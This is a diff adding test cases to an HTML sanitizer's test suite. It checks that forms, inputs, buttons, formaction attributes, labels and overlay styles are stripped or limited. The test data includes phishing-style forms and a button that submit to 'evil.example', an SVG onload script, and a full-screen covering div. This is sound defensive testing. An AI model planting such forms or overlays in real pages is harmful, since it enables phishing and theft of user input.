@@ -35,6 +35,11 @@ describe('sanitizeHtml', () => {
     ['an SVG handler', '<svg onload="window.__pwned = 1"><circle r="1"></circle></svg>', '[onload]'],
     ['an embedded page', '<iframe src="https://x.id"></iframe>', 'iframe'],
     ['a style sheet', '<style>body { display: none }</style><p>a</p>', 'style'],
+    ['a phishing form', '<form action="http://evil.example/phish"><input name="kode"><button>Kirim</button></form>', 'form, input, button'],
+    ['a lone submit button', '<button formaction="http://evil.example/">OK</button>', 'button, [formaction]'],
+    ['a choice list', '<select name="k"><option>1</option></select>', 'select, option'],
+    ['a text area', '<textarea name="kode">x</textarea>', 'textarea'],
+    ['a label for a control of the app', '<label for="school-code">x</label>', '[for]'],
   ])('removes %s', (_, html, selector) => {
     expect(parsed(html).querySelector(selector)).toBeNull();
   });
@@ -56,5 +61,19 @@ describe('sanitizeHtml', () => {
 
   it('drops srcset, whose addresses are not checked one by one', () => {
     expect(parsed('<img src="https://x.id/a.png" srcset="javascript:1 1x">').querySelector('img')?.hasAttribute('srcset')).toBe(false);
+  });
+
+  it.each([
+    ['covering the options', '<div style="position:fixed;inset:0;z-index:9;background:white">x</div>', 'div', null],
+    ['text alignment', '<p style="text-align: center; color: red">x</p>', 'p', 'text-align: center'],
+    ['a picture size', '<img src="https://x.id/a.png" style="width: 120px; height: 50%; position: absolute">', 'img', 'width: 120px; height: 50%'],
+    ['a size on a text block', '<div style="width: 100vw; height: 5000px">x</div>', 'div', null],
+    ['a size that is an expression', '<img src="https://x.id/a.png" style="width: calc(100vw + 9px)">', 'img', null],
+  ])('styling: %s', (_, html, selector, style) => {
+    expect(parsed(html).querySelector(selector)?.getAttribute('style')).toBe(style);
+  });
+
+  it('keeps the text of a dropped form', () => {
+    expect(parsed('<form><p>Soal 1</p><input value="x"></form>').textContent).toBe('Soal 1');
   });
 });
